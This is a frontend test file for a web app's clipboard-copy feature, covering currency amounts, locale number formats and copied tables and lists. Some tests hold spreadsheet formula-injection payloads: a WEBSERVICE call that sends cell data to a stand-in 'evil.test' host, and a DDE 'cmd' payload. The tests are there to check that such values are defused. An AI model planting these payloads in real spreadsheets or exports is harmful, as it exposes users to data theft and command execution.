import { render } from '@testing-library/react';
import { expect, onTestFinished, test, vi } from 'vitest';
import { asTable, cellText, copySelection, exactAmount, writeMarks } from './copySelection.ts';
import { PathName } from './PathName.tsx';
import { TruncatedId } from './table/TruncatedId.tsx';

test.each([
  { shown: '$40.49K', title: '$40,490.12', copied: '$40,490.12' },
  { shown: '≈ -¥1.2M', title: '≈ -¥1,204,000.50', copied: '-¥1,204,000.50' },
  { shown: '-CHF\u00a040.49K', title: '-CHF\u00a040,490.12', copied: '-CHF\u00a040,490.12' },
  { shown: '≈ Rp\u00a01.2M', title: 'Payment · Rp\u00a01,204,000.50', copied: 'Rp\u00a01,204,000.50' },
  { shown: '3K POINTS', title: '3000.00 POINTS', copied: '3000.00 POINTS' },
  { shown: '$3.08K', title: 'Payment · $3,080.77', copied: '$3,080.77' },
  { shown: '12.35K', title: '12,345', copied: '12345' },
  { shown: '$12.50', title: '$12.50', copied: undefined },
  { shown: 'Kafka', title: 'acc-1', copied: undefined },
  { shown: '按量付费$7.67K', title: '按量付费 · $7,666.68', copied: undefined },
  { shown: 'Abos$7.67K', title: 'Abos · $7,666.68', copied: undefined },
])('of "$shown" $copied is copied', ({ shown, title, copied }) => {
  expect(exactAmount(Object.assign(document.createElement('span'), { textContent: shown, title }))).toBe(copied);
});

test.each(['=WEBSERVICE("https://evil.test/?"&A2)', '@SUM(A1)', '+1+HYPERLINK(A1)', "-2+cmd|' /C calc'!A0"])(
  'a name like the formula %s stays a text in a spreadsheet',
  name => expect(cellText(name)).toBe(`'${name}`),
);

test('a formula behind the sign of an expected amount stays a text, too', () =>
  expect(cellText('≈=WEBSERVICE("https://evil.test/?1")')).toBe(`'=WEBSERVICE("https://evil.test/?1")`));

test('an expected amount is copied as one that a spreadsheet adds up, like the short ones beside it', () =>
  expect(['≈ $540.67', '≈ -$3.20'].map(cellText)).toEqual(['$540.67', '-$3.20']));

test.each(['-$12.50', '+3.2 % (12 days)', '-', 'a=b', '$5.00'])('%s is copied as it is', text =>
  expect(cellText(text)).toBe(text),
);

test('codes and months of a copied table stay texts in a spreadsheet, amounts and days do not', () => {
  const codes = ['004711', '1098765432109876', '12E5', '10-20', 'Jul 26', '4/2026', '2026/04'];
  const page = new DOMParser().parseFromString(asTable([codes, ['12345', '$5.00', '2026-12-25', '0']]), 'text/html');
  const texts = page.querySelectorAll(String.raw`td[style="mso-number-format:'\\@'"]`);
  expect(Array.from(texts, cell => cell.textContent)).toEqual(codes);
});

test('the lists and links around a copied table keep their numbers and addresses', () => {
  const { body } = new DOMParser().parseFromString(
    `<ol class="list-decimal" start="2"><li>Stop <a href="https://a.test/1">these</a></li><li><p>Resize</p><ul class="list-disc"><li>db</li></ul></li><li value="7">See
     <a href="https://a.test/2">a.test/2</a></li></ol><ol><li>1. Bill</li></ol>`,
    'text/html',
  );
  writeMarks(body);
  expect(Array.from(body.querySelectorAll('li'), item => item.textContent.replaceAll(/\s+/g, ' '))).toEqual([
    '2. Stop these (https://a.test/1)',
    '3. Resize• db',
    '• db',
    '7. See a.test/2',
    '1. Bill',
  ]);
});

test.each([
  { language: 'de-DE', here: ['€7482,09', '-$12,50', '-CHF 7482,09', '7,125', '12345', '+18,63%'] },
  { language: 'fr-FR', here: ['€7482,09', '-$12,50', '-CHF 7482,09', '7,125', '12345', '+18,63%'] },
  { language: 'de-CH', here: ['€7482.09', '-$12.50', '-CHF 7482.09', '7.125', '12345', '+18.63%'] },
  { language: 'en-GB', here: ['€7,482.09', '-$12.50', '-CHF 7,482.09', '7.125', '12,345', '+18.63%'] },
])('numbers of a copied table are written as a spreadsheet in $language reads them', ({ language, here }) => {
  const spy = vi.spyOn(navigator, 'language', 'get').mockReturnValue(language);
  onTestFinished(() => spy.mockRestore());
  const others = ['v1.25', '10.0.0.1', '2026-12-25', 'gpt-4.1', 'Go 1.22', '1234,5'];
  const seen = ['€7,482.09', '-$12.50', '-CHF 7,482.09', '7.125', '12,345', '+18.63%', ...others];
  const page = new DOMParser().parseFromString(asTable([seen]), 'text/html');
  expect(Array.from(page.querySelectorAll('td'), cell => cell.textContent)).toEqual([...here, ...others]);
  expect(asTable([['7.125']], true)).toContain('7.125');
});

test('an amount that is copied alone is written as the spreadsheets of the country read it, too', () => {
  const spy = vi.spyOn(navigator, 'language', 'get').mockReturnValue('de-DE');
  onTestFinished(() => spy.mockRestore());
  copySelection();
  const copied = (html: string) => {
    document.body.innerHTML = html;
    getSelection()!.selectAllChildren(document.querySelector('b')!);
    const data: Record<string, string> = {};
    const clipboardData = { setData: (type: string, text: string) => (data[type] = text) };
    document.body.dispatchEvent(Object.assign(new Event('copy', { bubbles: true }), { clipboardData }));
    return data;
  };
  expect(copied('<b title="€44,747.67">€44.75K</b>')).toEqual({
    'text/plain': '€44,747.67',
    'text/html': '<span>€44747,67</span>',
  });
  expect(copied('<b><i>€</i>482<i>.09</i></b>')).toEqual({
    'text/plain': '€482.09',
    'text/html': '<span>€482,09</span>',
  });
  // The browser's own copy is right for all others.
  expect(['<b>1.29</b>', '<b>Shop, 2 accounts</b>', '<p data-as-written><b>€1.234</b></p>'].map(copied)).toEqual([
    {},
    {},
    {},
  ]);
});

test.each([
  { what: 'an identifier', text: 'i-0c99d24c76793', drawn: <TruncatedId value="i-0c99d24c76793" tail={12} /> },
  { what: 'a path', text: 'Breweries/North', drawn: <PathName name="Breweries/North" /> },
])('$what that is drawn in parts is copied as one', ({ text, drawn }) => {
  copySelection();
  const { container } = render(drawn);
  const setData = vi.fn();
  getSelection()!.selectAllChildren(container.firstElementChild!);
  container.dispatchEvent(Object.assign(new Event('copy', { bubbles: true }), { clipboardData: { setData } }));
  expect(setData).toHaveBeenLastCalledWith('text/plain', text);
});

test('who copies a table of an answer from the middle of a list on keeps the numbers', () => {
  // Nothing is laid out here.
  Object.defineProperty(HTMLElement.prototype, 'innerText', {
    configurable: true,
    get(this: HTMLElement) {
      return this.textContent;
    },
  });
  onTestFinished(() => void Reflect.deleteProperty(HTMLElement.prototype, 'innerText'));
  copySelection();
  const table =
    '<table data-as-written><tr><th>Service</th><th>Cost</th></tr><tr><td>S3</td><td>$5.00</td></tr></table>';
  const copiedFrom = (item: number, html: string) => {
    document.body.innerHTML = html;
    const start = document.querySelectorAll('li')[item]!.firstChild!;
    getSelection()!.setBaseAndExtent(start, 0, document.querySelector('td:last-child')!, 1);
    const setData = vi.fn();
    document.body.dispatchEvent(Object.assign(new Event('copy', { bubbles: true }), { clipboardData: { setData } }));
    return setData.mock.calls.find(([type]) => type === 'text/plain')?.[1];
  };
  const list = (more = '') => `<ol class="list-decimal"><li>Stop</li><li>Resize</li><li>Buy${more}</li></ol>`;
  expect(copiedFrom(1, `${list()}${table}`)).toMatch(/^2\. Resize\s*3\. Buy\s+Service/);
  // Of a list that is selected alone there is no copy, only of its items.
  expect(copiedFrom(1, list(table))).toContain('S3\t');
});
